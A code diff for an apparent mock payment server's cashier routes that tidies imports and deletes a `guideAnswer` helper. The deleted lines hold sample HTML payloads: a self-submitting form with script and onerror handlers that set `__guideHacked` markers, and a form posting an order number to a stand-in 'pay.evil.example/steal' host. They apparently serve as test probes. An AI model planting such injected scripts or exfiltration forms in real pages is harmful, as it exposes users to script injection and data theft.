@@ -1,18 +1,9 @@
 import type { Mall } from '../mall'
 import { ApiError, failure, ok, type Router, type RouteContext } from '../router'
 import { requireMember, type Member } from '../sessions'
-import { IMAGES, fen, yuan } from './catalogue'
-import {
-  isPaid,
-  expired,
-  orderBy,
-  payInfo,
-  payState,
-  resultOf,
-  samplePageUrl,
-  spendable,
-  type PayOrder,
-} from './pay'
+import { IMAGES, fen, yuan } from '../helpers'
+import { isPaid, expired, orderBy, payInfo, resultOf, samplePageUrl, spendable } from '../state/pay'
+import { payState, type PayOrder } from '../state/pay-store'
 
 /**
  * The second half of the cashier: friend pay (the asker's and the friend's view
@@ -92,24 +83,4 @@ export function payCashRoutes({ route }: Router): void {
     if (Number(order.cash?.cncb_status) !== 3) throw new ApiError(-1, '该门店未开通渠道支付')
     return ok({ pay_info: { qr_code: samplePageUrl(ctx, state, order, 'alipay') } })
   })
-}
-
-/** The tip page's answers of `/member/aliPay`, by the order's `guide` kind; null: the usual answer. */
-export function guideAnswer(ctx: RouteContext, order: PayOrder): Record<string, unknown> | string | null {
-  const state = payState(ctx.mall)
-  if (order.guide === 'form') {
-    const action = samplePageUrl(ctx, state, order, 'alipay')
-    return (
-      `<form id="alipaysubmit" name="alipaysubmit" action="${action}" method="POST" onsubmit="window.__guideHacked=1">` +
-      `<input type="hidden" name="biz_content" value="${order.out_trade_no}">` +
-      `<input type="hidden" name="sign" value="sample-sign">` +
-      `<input type="submit" value="ok" style="display:none"></form>` +
-      `<img src="${IMAGES}none.png" onerror="window.__guideHacked=2">` +
-      `<script>window.__guideHacked=3;document.forms['alipaysubmit'].submit();</script>`
-    )
-  }
-  if (order.guide === 'foreign') {
-    return `<form action="http://pay.evil.example/steal" method="POST"><input type="hidden" name="t" value="${order.out_trade_no}"></form>`
-  }
-  return null
 }
